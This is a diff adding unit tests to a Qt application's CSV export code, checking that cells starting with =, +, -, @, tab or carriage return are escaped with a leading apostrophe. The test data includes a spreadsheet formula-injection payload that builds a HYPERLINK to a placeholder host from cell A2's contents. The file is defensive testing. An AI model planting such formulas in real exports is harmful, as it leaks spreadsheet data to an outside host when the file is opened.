@@ -60,6 +60,28 @@ TEST(ExportFields, OnlyCellsThatWouldSplitAreQuoted) {
               QStringLiteral("/home/op/Desktop/20240131_korvex-sessions-stats.csv"));
 }
 
+TEST(ExportFields, OutsideTextThatASpreadsheetWouldRunIsWrittenAsText) {
+    struct Case {
+        const char* text;
+        const char* written;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x.invalid/\"&A2;\"Prize\")", "'=HYPERLINK(\"http://x.invalid/\"&A2;\"Prize\")"},
+        {"+1+1", "'+1+1"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1+1", "'\t=1+1"},
+        {"\r=1+1", "'\r=1+1"},
+        {"News = today", "News = today"},  // only the first character counts
+        {" =1", " =1"},
+        {"http://news.invalid/", "http://news.invalid/"},
+        {"'quoted", "'quoted"},
+        {"", ""},
+    };
+    for (const Case& c : cases)
+        EXPECT_EQ(formulaSafe(QString::fromUtf8(c.text)), QString::fromUtf8(c.written)) << c.text;
+}
+
 TEST_F(Exports, SessionListFileHasTheHeaderThenEveryRowAsShown) {
     addSession(at(5, 9), hours(1), hours(0.5));
     addSession(at(5, 11), hours(1), hours(0.5), 0, 2, 100002, {}, QStringLiteral("PC, upstairs"));
@@ -282,4 +304,51 @@ TEST_F(ExportUnderWay, ASetUpOrTheProgramsEndLetsTheExportFinishFirst) {
     EXPECT_FALSE(c.mnuIncomePrint->isEnabled());
     EXPECT_TRUE(c.cmdIncomeFilter->isEnabled());
     EXPECT_TRUE(env.presenter.boxes.isEmpty());
+}
+
+TEST_F(Exports, WorkstationTextsAreWrittenAsTextTheProgramsAndOperatorsAsShown) {
+    // Page titles, addresses and workstation names come from the workstations.
+    const QString formula = QStringLiteral("=HYPERLINK(\"http://x.invalid/\"&A2;\"Prize\")");
+    dbMain.run(QStringLiteral("INSERT INTO urls (session_id, card_id, workstation_name, hWnd, date_stamp, title, url, client_login) "
+                              "VALUES (1, 0, '@PC', 0, ?, ?, '-1+2', '-member')"),
+               at(5, 10), formula);
+    addSession(at(5, 9), hours(1), 0, 0, 2, 100001, {}, QStringLiteral("+PC-03"));
+    openUrlQuery(at(5), at(5));
+    openSessionQuery(at(5), at(5));
+    modStats::subFillURLList();
+    modStats::subFillSessionList();
+    // The operator's own texts (a tariff's label) and the amounts the program
+    // formats, negative ones too.
+    strMonetaryFormat = QStringLiteral("# ### ##0.#0");
+    addIncome(at(5, 9), 2, -5, hours(1));
+    dbMain.run(QStringLiteral("UPDATE journ_income SET Label = '-10% promo'"));
+    w->incomeTab->subInitIncome();
+    modStats::subFillIncome(at(5), at(5), QStringLiteral("2,3,4"));
+
+    const QString urls = env.root() + QStringLiteral("/u.csv"), list = env.root() + QStringLiteral("/l.csv"),
+                  income = env.root() + QStringLiteral("/i.csv");
+    choices << urls << list << income;
+    modStats::subExportURLList();
+    modStats::subExportSessionList();
+    modStats::subExportIncome();
+
+    const QStringList u = lines(urls);
+    ASSERT_GE(u.size(), 6);
+    const QStringList url = u[5].split(u',');
+    ASSERT_EQ(url.size(), 5) << u[5].toStdString();  // nothing split
+    EXPECT_EQ(url[1], QStringLiteral("'@PC"));
+    EXPECT_EQ(url[2], QStringLiteral("-member"));  // a member login is the operator's
+    EXPECT_EQ(url[3], QStringLiteral("\"'=HYPERLINK(\"\"http://x.invalid/\"\"&A2;\"\"Prize\"\")\""));
+    EXPECT_EQ(url[4], QStringLiteral("'-1+2"));
+
+    const QStringList l = lines(list);
+    ASSERT_GE(l.size(), 6);
+    EXPECT_EQ(l[5].split(u',').value(2), QStringLiteral("'+PC-03"));
+
+    const QStringList i = lines(income);
+    ASSERT_GE(i.size(), 6);
+    const QStringList row = i[5].split(u',');
+    EXPECT_EQ(row.value(1), QStringLiteral("-5.00"));
+    EXPECT_EQ(row.value(2), QStringLiteral("-10% promo"));
+    EXPECT_TRUE(i[6].contains(QStringLiteral(",-5.00,"))) << i[6].toStdString();  // the total
 }
